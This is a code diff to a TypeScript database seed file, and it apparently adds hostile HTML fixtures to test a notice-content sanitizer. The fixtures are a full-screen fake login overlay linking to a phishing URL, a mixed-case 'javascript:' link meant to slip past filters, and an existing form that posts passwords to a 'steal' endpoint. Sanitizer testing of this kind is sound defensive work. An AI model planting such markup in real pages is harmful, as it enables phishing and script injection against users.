@@ -41,6 +41,13 @@ const HOSTILE = [
   '<form action="https://example.com/steal"><input name="password" placeholder="输入密码领奖"></form>',
 ].join('')
 
+// A body that tries to lay a fake login over the whole screen.
+const OVERLAY = [
+  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;padding-top:200px">',
+  '<p>系统升级，请<a href="https://example.com/phish">点此重新登录</a></p></div>',
+  '<p><a href="JaVaScRiPt:window.__xss=\'case\'">查看详情</a></p>',
+].join('')
+
 export async function seed(db: Db): Promise<void> {
   const now = Date.now()
   const rows: { type: string; title: string; summary: string; image: string; content: string; published_at: number }[] = []
@@ -48,6 +55,7 @@ export async function seed(db: Db): Promise<void> {
   NOTICES.forEach(([title, text], i) => {
     rows.push({ type: '1', title, summary: text, image: i % 3 === 2 ? 'messages/holiday.svg' : 'messages/notice.svg', content: body(title, text, 'notice.svg'), published_at: now - (i + 1) * DAY })
   })
+  rows[1]!.content += OVERLAY
   // one notice with no summary of its own and one whose summary repeats the title
   rows[3]!.summary = ''
   rows[5]!.summary = rows[5]!.title
